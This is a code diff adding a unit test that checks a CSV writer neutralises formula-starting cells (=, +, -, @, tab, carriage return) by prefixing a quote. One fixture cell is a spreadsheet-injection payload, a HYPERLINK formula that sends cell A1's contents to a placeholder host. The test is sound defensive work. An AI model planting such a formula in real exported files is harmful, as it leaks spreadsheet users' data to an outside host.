@@ -76,6 +76,7 @@ private slots:
     void csvQuirks();
     void csvWrittenByPython_data();
     void csvWrittenByPython();
+    void csvCellsAreNeverFormulas();
     void badCsvFiles_data();
     void badCsvFiles();
     void duplicatesAndRules();
@@ -358,6 +359,37 @@ void ContactReadTest::csvWrittenByPython()
     QCOMPARE(QString(read.separator), delimiter);
     // and what we write, Python reads: the same rows
     QCOMPARE(lists::ReadCsv(lists::WriteCsv(rows)).rows, rows);
+}
+
+void ContactReadTest::csvCellsAreNeverFormulas()
+{
+    const Table rows = {{"E-MAIL", "CEP TEL-1", "NOT"},
+                        {"=HYPERLINK(\"http://x.example/?\"&A1;\"tıkla\")", "+90 532 111 22 33", "-1+2"},
+                        {"@SUM(A1:A3)", "\tsekme", "\r\nsatır"},
+                        {"'=zaten tırnaklı", "'düz", "a=b"},
+                        {"''+iki", "", "="},
+                        {"'", "''", "'a"}};
+    QTemporaryDir dir;
+    const QString path = dir.filePath("liste.csv");
+    QFile out(path);
+    QVERIFY(out.open(QIODevice::WriteOnly));
+    out.write(lists::WriteCsv(rows));
+    out.close();
+    // What a spreadsheet would find in each cell: nothing that starts a formula.
+    const QJsonArray read = QJsonDocument::fromJson(runPython({"csv", path}, {})).object().value("rows").toArray();
+    QCOMPARE(read.size(), rows.size());
+    for (int r = 0; r < rows.size(); ++r) {
+        for (int c = 0; c < rows[r].size(); ++c) {
+            const QString cell = read[r].toArray()[c].toString();
+            QVERIFY2(cell.isEmpty() || !QString("=+-@\t\r").contains(cell.front()), qPrintable(cell));
+            const QString text = QString(rows[r][c]).remove(QRegularExpression("^'*"));
+            const bool guarded = !text.isEmpty() && QString("=+-@\t\r").contains(text.front());
+            QCOMPARE(cell, guarded ? "'" + rows[r][c] : cell);
+        }
+    }
+    QCOMPARE(read[3].toArray()[1].toString(), QString("'düz"));
+    // Our own reader gives every text back as it was.
+    QCOMPARE(lists::ReadCsv(fileContent(path)).rows, rows);
 }
 
 void ContactReadTest::badCsvFiles_data()
